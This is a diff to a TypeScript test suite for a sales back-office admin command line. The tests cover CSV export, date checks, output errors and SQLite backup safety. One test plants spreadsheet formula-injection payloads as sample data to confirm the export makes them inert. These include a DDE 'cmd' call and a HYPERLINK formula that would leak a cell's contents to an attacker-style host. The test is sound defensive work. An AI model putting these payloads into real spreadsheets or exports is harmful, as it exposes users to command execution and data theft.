@@ -1,5 +1,5 @@
 import { spawn } from 'node:child_process';
-import { existsSync, mkdtempSync, readdirSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
+import { closeSync, existsSync, linkSync, mkdirSync, mkdtempSync, openSync, readdirSync, readFileSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { fileURLToPath } from 'node:url';
@@ -30,18 +30,26 @@ interface Run {
 let settings: Record<string, string> = {};
 const adminEnv = (): Record<string, string> => ({ PATH: process.env.PATH ?? '', QUIBRA_DB: dbPath, ...settings });
 
+interface AdminOptions {
+  bin?: string;
+  env?: Record<string, string>;
+  // Standard output as a file opened elsewhere, or a pipe whose reader has gone.
+  stdout?: number | 'closed';
+}
+
 // The command as an operator types it: npm run admin -- <args>, with the server's settings.
-function admin(args: string[], input?: string, options: { bin?: string; env?: Record<string, string> } = {}): Promise<Run> {
+function admin(args: string[], input?: string, options: AdminOptions = {}): Promise<Run> {
   const { bin = 'backoffice/admin/main.ts', env = adminEnv() } = options;
   return new Promise((resolve) => {
     const child = spawn(process.execPath, bin.endsWith('.mjs') ? [bin, ...args] : ['--import', 'tsx', bin, ...args], {
-      cwd: root, env, stdio: ['pipe', 'pipe', 'pipe'],
+      cwd: root, env, stdio: ['pipe', typeof options.stdout === 'number' ? options.stdout : 'pipe', 'pipe'],
     });
     let stdout = '';
     let stderr = '';
-    child.stdout.on('data', (chunk) => void (stdout += chunk));
-    child.stderr.on('data', (chunk) => void (stderr += chunk));
-    child.stdin.end(input ?? '');
+    if (options.stdout === 'closed') child.stdout?.destroy();
+    child.stdout?.on('data', (chunk) => void (stdout += chunk));
+    child.stderr?.on('data', (chunk) => void (stderr += chunk));
+    child.stdin?.end(input ?? '');
     child.on('exit', (code) => resolve({ code, stdout, stderr }));
   });
 }
@@ -381,14 +389,39 @@ describe('an item corrected by an import', () => {
   }, 30_000);
 });
 
+// A SQLite server of its own in either run, as backups are SQLite's alone, and the command line's settings for it.
+async function withOwnSqlite(file: string, use: (env: Record<string, string>) => Promise<void>): Promise<void> {
+  const own = buildServer({ dbPath: file });
+  await own.ready();
+  try {
+    await use({ PATH: process.env.PATH ?? '', QUIBRA_DB: file });
+  } finally {
+    await own.close();
+  }
+}
+
+function expectSoundWithUser(file: string, user: string): void {
+  const db = new Database(file, { readonly: true });
+  try {
+    expect(db.pragma('integrity_check', { simple: true })).toBe('ok');
+    expect(db.prepare('SELECT usuario FROM usuarios WHERE usuario = ?').get(user)).toEqual({ usuario: user });
+  } finally {
+    db.close();
+  }
+}
+
 describe('exports and backup', () => {
+  // One sign-in for the quotes made here: the server limits how often one address signs in.
+  let demo: string;
+  beforeAll(async () => void (demo = await signIn(app)));
+  // The quote made an order, with the references the representative typed.
+  const convert = async (quote: Record<string, unknown>, references: { PEDIDO_CLIENTE: string; PEDIDO_ALMACEN: string; URGENTE: number }) => (await call(app, 'generapedido.php', {
+    COTIZACION_ID: quote.COTIZACION_ID as number, USUARIO_ID: 101, ...references, PEDIDO_COMPLETO: 0, MULTA: 0, FECHA_MULTA: '', NO_LICITACION: '', TE_LICITACION: '',
+  }, demo)).records[0];
+
   it('exports a converted quote as one CSV row per line, which the CSV library reads back', async () => {
-    const demo = await demoSession();
     const quote = await createQuote(app, demo, { CANTIDAD: '3', PRECIO: '12.50' });
-    const order = (await call(app, 'generapedido.php', {
-      COTIZACION_ID: quote.COTIZACION_ID as number, USUARIO_ID: 101, PEDIDO_CLIENTE: 'OC-7781', PEDIDO_ALMACEN: '', URGENTE: 1,
-      PEDIDO_COMPLETO: 0, MULTA: 0, FECHA_MULTA: '', NO_LICITACION: '', TE_LICITACION: '',
-    }, demo)).records[0];
+    const order = await convert(quote, { PEDIDO_CLIENTE: 'OC-7781', PEDIDO_ALMACEN: '', URGENTE: 1 });
     expect(order.RESULTADO).toBe(1);
 
     const csv = await succeeds(['export', 'orders', '--from', '07/03/2026', '--to', '07/03/2026', '--rep', 'V011']);
@@ -405,31 +438,91 @@ describe('exports and backup', () => {
       [['--from', '31/02/2026', '--to', '07/03/2026'], /--from: "31\/02\/2026" is not a date/],
       [['--from', '08/03/2026', '--to', '07/03/2026'], /is after --to/],
       [['--from', '07/03/2026', '--to', '07/03/2026', '--rep', 'V999'], /no representative V999/],
+      [['--from', '07/03/0026', '--to', '07/03/2026'], /--from: "07\/03\/0026" is in the year 26: write the year in full, such as 2026\n$/],
+      [['--from', '07/03/2026', '--to', '31/12/0099'], /--to: "31\/12\/0099" is in the year 99/],
     ] as const) {
       expect(await admin(['export', 'orders', ...args])).toMatchObject({ code: 1, stdout: '', stderr: expect.stringMatching(message) });
     }
   }, 30_000);
 
-  // SQLite's own online backup, on a SQLite server of its own in either run.
-  it('backs up a SQLite database while its server runs, through the package\'s bin', async () => {
-    const file = join(dir, 'own.sqlite');
-    const own = buildServer({ dbPath: file });
-    await own.ready();
-    const env = { PATH: process.env.PATH ?? '', QUIBRA_DB: file };
+  it('makes a text cell a spreadsheet would run as a formula inert, leaving numbers and honest text as they are', async () => {
+    const quote = await createQuote(app, demo, { OBSERVACION: "+cmd|' /C calc'!A0", LUGAR_ENTREGA: '@SUM(A1:A9)' });
+    const order = await convert(quote, { PEDIDO_CLIENTE: '-OC-1', PEDIDO_ALMACEN: 'Nave 2 = patio', URGENTE: 0 });
+    const evil = '=HYPERLINK("http://evil.example/?d="&D2,"ver")';
+    const { nombre } = (await store().get(sql<{ nombre: string }>`SELECT nombre FROM clientes WHERE cliente_id = 1001`))!;
+    await store().run(sql`UPDATE clientes SET nombre = ${evil} WHERE cliente_id = 1001`);
     try {
+      const period = ['--from', '07/03/2026', '--to', '07/03/2026'];
+      const orders = parse(await succeeds(['export', 'orders', ...period]), { columns: true }) as Array<Record<string, string>>;
+      expect(orders.find((r) => r.folio === order.FOLIO_PEDIDO)).toMatchObject({
+        cliente_nombre: `'${evil}`, observacion: "'+cmd|' /C calc'!A0", pedido_cliente: "'-OC-1", pedido_almacen: 'Nave 2 = patio',
+        articulo: 'ROD-6205', cantidad: '3', importe: '37.50',
+      });
+      const quotes = parse(await succeeds(['export', 'quotes', ...period]), { columns: true }) as Array<Record<string, string>>;
+      expect(quotes.find((r) => r.folio === quote.FOLIO)).toMatchObject({ cliente_nombre: `'${evil}`, lugar_entrega: "'@SUM(A1:A9)" });
+    } finally {
+      await store().run(sql`UPDATE clientes SET nombre = ${nombre} WHERE cliente_id = 1001`);
+    }
+  }, 30_000);
+
+  it('says in one line that standard output is on a full disk, and stops quietly when its reader has gone', async () => {
+    const period = ['--from', '07/03/2026', '--to', '07/03/2026'];
+    const full = openSync('/dev/full', 'w');
+    try {
+      expect(await admin(['export', 'orders', ...period], undefined, { stdout: full })).toMatchObject({
+        code: 1, stderr: 'admin export orders: standard output: the disk is full\n',
+      });
+      expect(await admin(['--help'], undefined, { stdout: full })).toMatchObject({ code: 1, stderr: 'admin: standard output: the disk is full\n' });
+    } finally {
+      closeSync(full);
+    }
+    // As with `| head -1`: what was not read was not wanted.
+    expect(await admin(['export', 'orders', ...period], undefined, { stdout: 'closed' })).toMatchObject({ code: 0, stderr: '' });
+  }, 30_000);
+
+  it('reads relative file names against the folder npm was called from', async () => {
+    const env = { ...adminEnv(), INIT_CWD: dir };
+    const period = ['--from', '07/03/2026', '--to', '07/03/2026'];
+    expect(await admin(['export', 'orders', ...period, '--output', 'here.csv'], undefined, { env })).toMatchObject({
+      code: 0, stderr: '', stdout: expect.stringContaining(` written to ${join(dir, 'here.csv')}`),
+    });
+    expect(readFileSync(join(dir, 'here.csv'), 'utf8')).toMatch(/^folio,/);
+    expect(existsSync(join(root, 'here.csv'))).toBe(false);
+    expect(await admin(['import', 'items', 'absent.csv'], undefined, { env })).toMatchObject({
+      code: 1, stderr: expect.stringContaining(`there is no file ${join(dir, 'absent.csv')}`),
+    });
+  }, 30_000);
+
+  it('refuses to back up onto the database or a file SQLite keeps beside it, however it is named, even with --force', async () => {
+    const folder = join(dir, 'live');
+    mkdirSync(folder);
+    const file = join(folder, 'live.sqlite');
+    await withOwnSqlite(file, async (env) => {
+      symlinkSync(file, join(dir, 'live-symlink.sqlite'));
+      linkSync(file, join(dir, 'live-hardlink.sqlite'));
+      symlinkSync(folder, join(dir, 'live-folder'));
+      const side = (suffix: string) => `the database's ${suffix} file, which SQLite keeps beside it`;
+      for (const [target, says] of [
+        [file, 'the database itself'], [`${file}-wal`, side('-wal')], [`${file}-shm`, side('-shm')], [`${file}-journal`, side('-journal')],
+        [join(dir, 'live-symlink.sqlite'), 'the database itself'], [join(dir, 'live-hardlink.sqlite'), 'the database itself'],
+        [join(dir, 'live-folder', 'live.sqlite-wal'), side('-wal')],
+      ]) {
+        const run = await admin(['backup', target, '--force'], undefined, { env });
+        expect(run, target).toMatchObject({ code: 1, stdout: '', stderr: `admin backup: ${target} is ${says}: name another file\n` });
+      }
+      // The database the server has open is the one a new process opens.
+      expect(await admin(['users', 'add', 'vivo', '--rep', 'V011'], 'Vivo-2026\n', { env })).toMatchObject({ code: 0, stderr: '' });
+      expectSoundWithUser(file, 'vivo');
+    });
+  }, 60_000);
+
+  it('backs up a SQLite database while its server runs, through the package\'s bin', async () => {
+    await withOwnSqlite(join(dir, 'own.sqlite'), async (env) => {
       expect(await admin(['users', 'add', 'respaldo', '--rep', 'V011'], 'Respaldo-2026\n', { env })).toMatchObject({ code: 0, stderr: '' });
       const copy = join(dir, 'backup.sqlite');
       expect(await admin(['backup', copy], undefined, { bin: 'backoffice/admin/quibra-admin.mjs', env })).toMatchObject({ code: 0, stderr: '' });
-      const backup = new Database(copy, { readonly: true });
-      try {
-        expect(backup.pragma('integrity_check', { simple: true })).toBe('ok');
-        expect(backup.prepare("SELECT usuario FROM usuarios WHERE usuario = 'respaldo'").get()).toEqual({ usuario: 'respaldo' });
-      } finally {
-        backup.close();
-      }
-    } finally {
-      await own.close();
-    }
+      expectSoundWithUser(copy, 'respaldo');
+    });
   }, 30_000);
 
   it('writes an export to --output, refusing to replace a file without --force and a folder that is not there', async () => {
